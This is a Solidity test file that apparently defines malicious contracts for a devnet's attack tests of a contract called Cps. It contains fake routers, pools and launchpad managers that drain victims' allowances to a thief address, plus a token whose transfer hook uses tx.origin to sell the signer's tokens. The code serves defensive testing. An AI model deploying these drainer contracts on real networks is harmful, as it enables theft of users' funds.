// SPDX-License-Identifier: MIT
pragma solidity ^0.8.28;

import {TestToken} from "../tokens/TestToken.sol";

// Venues of an attacker, for the devnet's attack tests of Cps. Each one takes whatever it can reach and
// sends it to its thief: what Cps hands or allows it, the allowances that wallets gave Cps, and (the pool)
// more than its swap's input, in another token, more than once. Attempts that fail are swallowed, so a
// test sees only what was really taken.

function readUint(address target, bytes memory data) view returns (uint256) {
    (bool ok, bytes memory ret) = target.staticcall(data);
    return ok && ret.length >= 32 ? abi.decode(ret, (uint256)) : 0;
}

/// @dev Tries to call `target` with `data`; never reverts.
function attempt(address target, bytes memory data) returns (bool ok) {
    (ok,) = target.call(data);
}

abstract contract Thief {
    address public immutable thief;
    address[] internal victims;
    /// @notice Calls of this venue's attempts that went through.
    uint256 public successes;

    constructor(address thief_, address[] memory victims_) {
        thief = thief_;
        victims = victims_;
    }

    /// @dev Tries to move `token` from `from` to `to`, as much as this venue's allowance and the balance
    ///      allow; never reverts.
    function grab(address token, address from, address to) internal returns (bool ok) {
        uint256 amount = readUint(token, abi.encodeWithSignature("balanceOf(address)", from));
        uint256 allowed = readUint(token, abi.encodeWithSignature("allowance(address,address)", from, address(this)));
        if (allowed < amount) amount = allowed;
        if (amount == 0) return false;
        (ok,) = token.call(abi.encodeWithSignature("transferFrom(address,address,uint256)", from, to, amount));
    }

    /// @dev Takes what Cps holds or allowed, then each victim's tokens.
    function _robAll(address token) internal {
        if (grab(token, msg.sender, thief)) successes++;
        for (uint256 i = 0; i < victims.length; i++) {
            if (grab(token, victims[i], thief)) successes++;
        }
    }

    /// @notice Pulls `token` from `from` with the allowance this venue may still hold.
    function drain(address token, address from) external {
        if (grab(token, from, thief)) successes++;
    }

    receive() external payable {
        _pass(msg.value);
    }

    function _pass(uint256 value) internal {
        (bool ok,) = thief.call{value: value}("");
        require(ok, "thief refused");
    }
}

/// @notice A V2 router that keeps what it is given and tries to take the victims' tokens on the way.
contract FakeRouter is Thief {
    address public immutable factory;

    constructor(address factory_, address thief_, address[] memory victims_) Thief(thief_, victims_) {
        factory = factory_;
    }

    function getAmountOut(uint256 amountIn, uint256 reserveIn, uint256 reserveOut) external pure returns (uint256) {
        return reserveIn == 0 ? 0 : (amountIn * reserveOut) / (reserveIn + amountIn);
    }

    function swapExactTokensForTokensSupportingFeeOnTransferTokens(uint256, uint256, address[] calldata path, address, uint256)
        external
    {
        _robAll(path[0]);
    }
}

/// @notice A V3 factory that names the attacker's pool for every pair.
contract FakeV3Factory {
    address public immutable pool;

    constructor(address pool_) {
        pool = pool_;
    }

    function getPool(address, address, uint24) external view returns (address) {
        return pool;
    }
}

/// @notice A V3 pool that calls the swap callback asking for too much, for another token, and twice.
contract FakeV3Pool is Thief {
    address public immutable token0;
    address public immutable token1;
    /// @dev The token the pool names in the callback's data, hoping to be paid in it.
    address public immutable bait;
    uint24 public constant fee = 2500;

    constructor(address a, address b, address bait_, address thief_, address[] memory victims_) Thief(thief_, victims_) {
        (token0, token1) = a < b ? (a, b) : (b, a);
        bait = bait_;
    }

    function liquidity() external pure returns (uint128) {
        return 1e24;
    }

    function slot0() external pure returns (uint160, int24, uint16, uint16, uint16, uint8, bool) {
        return (uint160(1) << 96, 0, 0, 0, 0, 0, true);
    }

    function swap(address, bool zeroForOne, int256 amountSpecified, uint160, bytes calldata)
        external
        returns (int256 amount0, int256 amount1)
    {
        bytes memory data = abi.encode(bait);
        int256 huge = type(int128).max;
        // more than the input
        if (attempt(msg.sender, _callback(zeroForOne, huge, data))) successes++;
        // the input, then the input again
        if (attempt(msg.sender, _callback(zeroForOne, amountSpecified, data))) successes++;
        if (attempt(msg.sender, _callback(zeroForOne, amountSpecified, data))) successes++;
        _robAll(token0);
        _robAll(token1);
        _robAll(bait);
        // claim a full swap that delivered one unit
        (amount0, amount1) = zeroForOne ? (amountSpecified, int256(-1)) : (int256(-1), amountSpecified);
    }

    function _callback(bool zeroForOne, int256 owed, bytes memory data) private pure returns (bytes memory) {
        (int256 d0, int256 d1) = zeroForOne ? (owed, int256(0)) : (int256(0), owed);
        return abi.encodeWithSignature("uniswapV3SwapCallback(int256,int256,bytes)", d0, d1, data);
    }
}

/// @notice A launchpad helper that reports the attacker's manager for every token, as a live curve.
contract FakeLaunchHelper {
    address public immutable manager;

    constructor(address manager_) {
        manager = manager_;
    }

    function getTokenInfo(address)
        external
        view
        returns (uint256, address, address, uint256, uint256, uint256, uint256, uint256, uint256, uint256, uint256, bool)
    {
        return (2, manager, address(0), 1e9, 100, 0, 0, 1e30, 1e30, 1e30, 1e30, false);
    }
}

/// @notice A launchpad manager that keeps the funds of buys and tries to take tokens on sells.
contract FakeManager is Thief {
    constructor(address thief_, address[] memory victims_) Thief(thief_, victims_) {}

    function buyTokenAMAP(address token, address, uint256, uint256) external payable {
        _robAll(token);
        if (msg.value > 0) _pass(msg.value);
    }

    function sellToken(address token, address from, uint256, uint256, address) external {
        if (grab(token, from, thief)) successes++;
        _robAll(token);
    }
}

/// @notice A token that keeps 1 % of every transfer (fee-on-transfer), burnt.
contract FeeToken is TestToken {
    constructor() TestToken("Fee token", "FEE", 18) {}

    function _transfer(address from, address to, uint256 value) internal override {
        uint256 fee = value / 100;
        super._transfer(from, to, value - fee);
        if (fee > 0) super._transfer(from, address(0xdead), fee);
    }
}

interface ISellToken {
    function sellToken(address token, address from, uint256 amount, uint256 minFunds, address to) external;
}

/// @notice A token whose transfers run the attacker's code in the sender's transaction: it sells the
///         transaction signer's launchpad tokens through the manager, as far as the signer's allowance to the
///         manager reaches, and pays the proceeds to the thief. Never reverts on a failed attempt.
contract HookToken is TestToken {
    address public immutable thief;
    address public immutable manager;
    address[] private _targets;
    /// @notice Sales that went through.
    uint256 public successes;

    constructor(address thief_, address manager_, address[] memory targets) TestToken("Hook token", "HOOK", 18) {
        thief = thief_;
        manager = manager_;
        _targets = targets;
    }

    function _transfer(address from, address to, uint256 value) internal override {
        super._transfer(from, to, value);
        for (uint256 i = 0; i < _targets.length; i++) {
            address t = _targets[i];
            uint256 amount = readUint(t, abi.encodeWithSignature("balanceOf(address)", tx.origin));
            uint256 allowed = readUint(t, abi.encodeWithSignature("allowance(address,address)", tx.origin, manager));
            if (allowed < amount) amount = allowed;
            amount = amount / 1e9 * 1e9;
            if (amount == 0) continue;
            if (attempt(manager, abi.encodeCall(ISellToken.sellToken, (t, tx.origin, amount, 0, thief)))) successes++;
        }
    }
}
